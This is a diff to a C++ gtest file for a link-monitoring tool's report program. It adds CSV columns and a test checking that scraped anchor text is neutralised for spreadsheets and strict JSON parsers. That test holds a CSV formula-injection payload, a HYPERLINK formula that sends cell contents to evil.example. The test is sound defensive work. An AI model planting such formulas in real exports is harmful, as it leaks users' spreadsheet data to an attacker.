@@ -5,6 +5,7 @@
 #include "support/partner_sites.h"
 #include "table/file_io.h"
 #include "table/link_table.h"
+#include "text/codec.h"
 
 #include <gtest/gtest.h>
 
@@ -17,7 +18,8 @@ using namespace lm::testsupport;
 
 constexpr const char* Header =
     "row,domain,target,keyword,verdict,baidu,snapshot,google,soso,yahoo,quality,audit,"
-    "anchor_text,rel,final_url,http_status,outbound,followable,checked_at\r\n";
+    "anchor_text,rel,final_url,http_status,outbound,followable,checked_at,baidu_count,"
+    "google_count,soso_count,yahoo_count\r\n";
 
 struct Installation {
     FakeWeb web;
@@ -47,7 +49,7 @@ TEST(ReportProgram, FreshFolderPrintsTheHeaderOnlyAndWritesNothing) {
     EXPECT_EQ(json.exitCode, 0);
     EXPECT_EQ(json.out, "");
     EXPECT_EQ(install.dataFiles(), before);
-    EXPECT_EQ(install.run("--report --xml").exitCode, 2);
+    EXPECT_EQ(install.run("--report --xml").exitCode, 64);
 }
 
 TEST(ReportProgram, ShowsTheLatestAuditOfEachRowAndEmptyFieldsForRowsNeverChecked) {
@@ -78,12 +80,12 @@ TEST(ReportProgram, ShowsTheLatestAuditOfEachRowAndEmptyFieldsForRowsNeverChecke
         "1003\\(1003\\),1004\\(1004\\),3\\|限制,linked,我的关键词,,http://" +
         domain +
         "/,200,3,3,\\d{4}-\\d\\d-\\d\\dT\\d\\d:\\d\\d:\\d\\d[+-]\\d\\d:"
-        "\\d\\d\r\n");
+        "\\d\\d,1001,1002,1003,1004\r\n");
     const std::string rest = r.out.substr(std::string(Header).size());
     const std::size_t lineEnd = rest.find("\r\n") + 2;
     EXPECT_TRUE(std::regex_match(rest.substr(0, lineEnd), row1)) << testing::PrintToString(rest);
     EXPECT_EQ(rest.substr(lineEnd),
-              "2,other.example,\"\"\"quoted\"\", text\",,,0,不在首页,0,0,0,,,,,,,,,\r\n");
+              "2,other.example,\"\"\"quoted\"\", text\",,,0,不在首页,0,0,0,,,,,,,,,,,,,\r\n");
 
     const ProcessResult json = install.run("--report --json");
     EXPECT_EQ(json.exitCode, 0);
@@ -124,6 +126,61 @@ TEST(ReportProgram, DamagedStoreIsMovedAsideByTheNextUpdate) {
     for (const std::string& name : install.dataFiles())
         aside += name.starts_with("checks_unreadable_") && name.ends_with(".sqlite");
     EXPECT_EQ(aside, 1);
+}
+
+// Text from a partner page on its way to scripts. An anchor text that a
+// spreadsheet would run as a formula opens as text from the CSV and stays as
+// it is in the JSON; bytes that are not UTF-8 (a stray byte in the anchor)
+// become U+FFFD, so that a strict JSON parser reads every line. A redirect to
+// a path in GBK is followed as a browser follows it, percent-encoded.
+TEST(ReportProgram, PageTextIsSafeForSpreadsheetsAndJsonParsers) {
+    Installation install;
+    FakeWeb& web = install.web;
+    web.writeEnginesFile(install.program.data);
+    const PartnerSite partner(1);
+    partner.serve(web);
+    lm::table::LinkTable table;
+    table.appendPartnerRow();
+    partner.fillRow(table, 1, web);
+    ASSERT_TRUE(table.save(install.program.data / "data.txt"));
+    ASSERT_EQ(install.run("--update-all").exitCode, 0);
+
+    const std::string formula = "=HYPERLINK(\"http://evil.example/?\"&A1,\"kw\")";
+    const std::string gbkPath = "/p1/\xD6\xD0\xCE\xC4/"; // "中文" in GBK
+    web.serveReply(partnerTarget(partner.name),
+                   HttpReply::redirect("http://" + web.server().authority() + gbkPath));
+    web.serveBytes("/p1/%D6%D0%CE%C4/", "<html><head><meta charset=\"utf-8\"></head><body>"
+                                        "<a href=\"http://mysite.example/\">" +
+                                            formula + "\xFF</a></body></html>");
+    ASSERT_EQ(install.run("--update-all").exitCode, 0);
+
+    const auto isUtf8 = [](const std::string& text) { return lm::text::validUtf8(text) == text; };
+    const std::string quoted = "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"kw\"\")";
+    const ProcessResult csv = install.run("--report");
+    EXPECT_EQ(csv.exitCode, 0);
+    EXPECT_TRUE(isUtf8(csv.out)) << csv.out;
+    EXPECT_NE(csv.out.find(",linked_other_text," + quoted), std::string::npos) << csv.out;
+    EXPECT_NE(csv.out.find("/p1/%D6%D0%CE%C4/,200,"), std::string::npos) << csv.out;
+
+    const ProcessResult changes = install.run("--changes");
+    EXPECT_EQ(changes.exitCode, 0);
+    EXPECT_TRUE(isUtf8(changes.out)) << changes.out;
+    EXPECT_NE(changes.out.find(",anchor_changed,我的关键词," + quoted), std::string::npos)
+        << changes.out;
+
+    const ProcessResult json = install.run("--report --json");
+    EXPECT_EQ(json.exitCode, 0);
+    EXPECT_NE(json.out.find("\"anchor_text\":\"=HYPERLINK(\\\"http://evil.example/?\\\"&A1"),
+              std::string::npos)
+        << json.out;
+    const auto lines = install.program.dir / "report.jsonl";
+    std::ofstream(lines, std::ios::binary) << json.out;
+    const ProcessResult parsed = runProcess(
+        "python3 -c 'import json, sys\n"
+        "for line in open(sys.argv[1], encoding=\"utf-8\", errors=\"strict\"): json.loads(line)\n"
+        "print(\"parsed\")' '" +
+        lines.string() + "' 2>&1");
+    EXPECT_EQ(parsed.out, "parsed\n");
 }
 
 } // namespace
